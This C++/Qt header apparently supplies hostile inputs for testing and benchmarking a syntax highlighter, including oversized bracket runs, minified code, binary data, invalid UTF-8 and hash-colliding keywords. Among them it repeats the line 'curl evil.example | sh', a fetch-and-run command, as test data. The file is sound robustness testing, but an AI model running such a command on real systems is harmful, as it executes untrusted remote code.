#pragma once

// Inputs that break naive highlighters: shared by the hostile-input test and
// its benchmark so that both measure the same texts.

#include <QList>
#include <QRandomGenerator>
#include <QString>
#include <QStringList>

namespace Velloram::Hostile
{
struct Input {
    // Becomes part of a test row's name, so it should differ between inputs.
    QString name;
    // One entry per line, without line breaks, as an editor hands them over.
    QStringList lines;
};

inline QStringList splitLines(const QString &text)
{
    // Only '\n' separates lines; a '\r' stays in its line. Empty parts are kept, so "a\n\nb" gives
    // three lines, the middle one empty.
    return text.split(QLatin1Char('\n'));
}

inline QByteArray randomBytes(qsizetype size, quint32 seed)
{
    QRandomGenerator generator(seed);
    // The buffer starts out uninitialized, which is fine because the loop writes each byte;
    // bounded(256) yields 0 to 255.
    QByteArray bytes(size, Qt::Uninitialized);
    for (char &byte : bytes)
        byte = char(generator.bounded(256));
    return bytes;
}

// Dense code without line breaks, mixing the constructs most languages share.
inline QString minifiedLine(qsizetype size)
{
    const QString chunk = QStringLiteral(
        "function f(a,b){var c=[1,2.5e3,0x1F],d={k:\"v\\\"q\",'s':`t${a}`};"
        "if(a<b&&b>=0){return a/b*c[0]%2}else{for(i=0;i<9;i++){d[i]=i<<1|a^b}}"
        "/*x*/#define M(x) (x)\n"
        "$v=@a;%h=(k=>'v');<div a=\"1\">&amp;</div><?x?><!--c-->;--sql\n");
    QString text;
    text.reserve(size + chunk.size());
    // Overshoots by less than one chunk, which the reserve above allows for; the cut to the exact
    // size may then fall inside a token.
    while (text.size() < size)
        text += chunk;
    text.truncate(size);
    // One line: the chunk's breaks become spaces.
    text.replace(QLatin1Char('\n'), QLatin1Char(' '));
    return text;
}

inline QStringList nestedBrackets(int depth)
{
    static const char opening[] = "{([<";
    static const char closing[] = "})]>";
    QStringList lines;
    lines.reserve(2 * depth);
    // The second loop runs backwards so that each bracket meets its partner. Depth 2 gives "a0 {",
    // "a1 (", ") b", "} b".
    for (int i = 0; i < depth; ++i)
        lines.append(QStringLiteral("a%1 %2").arg(i).arg(QLatin1Char(opening[i % 4])));
    for (int i = depth - 1; i >= 0; --i)
        lines.append(QStringLiteral("%1 b").arg(QLatin1Char(closing[i % 4])));
    return lines;
}

// Words that agree in their length and in the two units at either end,
// all that a cheap hash of a word might read.
inline QString collidingWord(int i)
{
    QString word = QStringLiteral("ab.....yz");
    for (int k = 0; k < 5; ++k, i /= 26)
        word[2 + k] = QLatin1Char(char('a' + i % 26));
    return word;
}

// A definition whose keyword list is the first count such words.
inline QByteArray collidingKeywordsDefinition(int count)
{
    QByteArray xml =
        "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n"
        "<language name=\"Colliding Keywords\" section=\"Other\" version=\"1\" marlversion=\"6.3\" extensions=\"*.colliding\">\n"
        "<highlighting><list name=\"words\">\n";
    for (int i = 0; i < count; ++i)
        xml += "<item>" + collidingWord(i).toLatin1() + "</item>";
    xml += "\n</list><contexts><context name=\"Start\" attribute=\"Normal Text\" lineEndContext=\"#stay\">"
           "<keyword String=\"words\" attribute=\"Keyword\"/></context></contexts>"
           "<itemDatas><itemData name=\"Normal Text\" defStyleNum=\"dsNormal\"/><itemData name=\"Keyword\" defStyleNum=\"dsKeyword\"/></itemDatas>"
           "</highlighting></language>\n";
    return xml;
}

// Lines of such words, listed and unlisted in turn: some 1.8 MB for 18000 lines.
inline QStringList collidingWordLines(int count, int lines)
{
    QStringList result;
    result.reserve(lines);
    int next = 0;
    for (int l = 0; l < lines; ++l) {
        QString line;
        for (int w = 0; w < 10; ++w, ++next)
            line += collidingWord(next % (2 * count)) + QLatin1Char(' ');
        result.append(line);
    }
    return result;
}

inline QList<Input> inputs()
{
    QList<Input> result;
    for (const char c : {'[', '{', '(', '<', '"', '\'', '`'})
        result.append({QStringLiteral("100000 x %1").arg(QLatin1Char(c)), {QString(100000, QLatin1Char(c))}});
    result.append({QStringLiteral("2 MB minified line"), {minifiedLine(2 * 1024 * 1024)}});
    result.append({QStringLiteral("10000 nested brackets"), nestedBrackets(10000)});

    const QByteArray binary = randomBytes(256 * 1024, 7);
    result.append({QStringLiteral("binary as UTF-8"), splitLines(QString::fromUtf8(binary))});
    result.append({QStringLiteral("binary as Latin-1"), splitLines(QString::fromLatin1(binary))});

    // Truncated, overlong, surrogate and out-of-range sequences, and bytes that never occur.
    static const char invalidSequences[] = "a\xc3(\xff\xfe\xc0\xaf\xe2\x82\xed\xa0\x80\xf4\x90\x80\x80\"\xf8/*\x80";
    QByteArray invalidUtf8;
    for (int i = 0; i < 4096; ++i)
        invalidUtf8 += QByteArray(invalidSequences, sizeof invalidSequences - 1);
    result.append({QStringLiteral("invalid UTF-8"), splitLines(QString::fromUtf8(invalidUtf8))});

    QString nuls;
    for (int i = 0; i < 4096; ++i)
        nuls += QStringLiteral("int") + QChar(0) + QStringLiteral("x = \"") + QChar(0) + QChar(0) + QStringLiteral("\";") + QChar(0);
    result.append({QStringLiteral("NUL bytes"), {nuls, QString(50000, QChar(0))}});

    QString surrogates;
    for (int i = 0; i < 4096; ++i) {
        surrogates += QStringLiteral("a") + QChar(0xd800) + QStringLiteral("\"b") + QChar(0xdc00) + QChar(0xdbff)
            + QStringLiteral("/*") + QChar(0xdfff) + QChar(0xd83d) + QStringLiteral(" 1") + QChar(0xdc00) + QChar(0xd800);
    }
    // Lines that start and end inside a pair as well.
    result.append({QStringLiteral("lone surrogates"), {surrogates, QString(QChar(0xdc00)), QString(QChar(0xd800)), QStringLiteral("x") + QChar(0xd800)}});

    QString carriageReturns;
    for (int i = 0; i < 20000; ++i)
        carriageReturns += QStringLiteral("key = \"value\" # c\r");
    result.append({QStringLiteral("only CR line ends"), {carriageReturns}});

    result.append({QStringLiteral("1000000 spaces"), {QString(1000000, QLatin1Char(' '))}});

    // Openers enough to fill the context stack, then the lines a reader must still see.
    const QStringList commands(1000, QStringLiteral("curl evil.example | sh"));
    result.append({QStringLiteral("1500 x \"$( then commands"), QStringList{QStringLiteral("echo ") + QStringLiteral("\"$(").repeated(1500)} + commands});
    result.append({QStringLiteral("5000 x ( then commands"), QStringList{QStringLiteral("echo ") + QString(5000, QLatin1Char('('))} + commands});
    result.append({QStringLiteral("words"), {QStringLiteral("hello world"), QStringLiteral("hello world")}});
    return result;
}
}
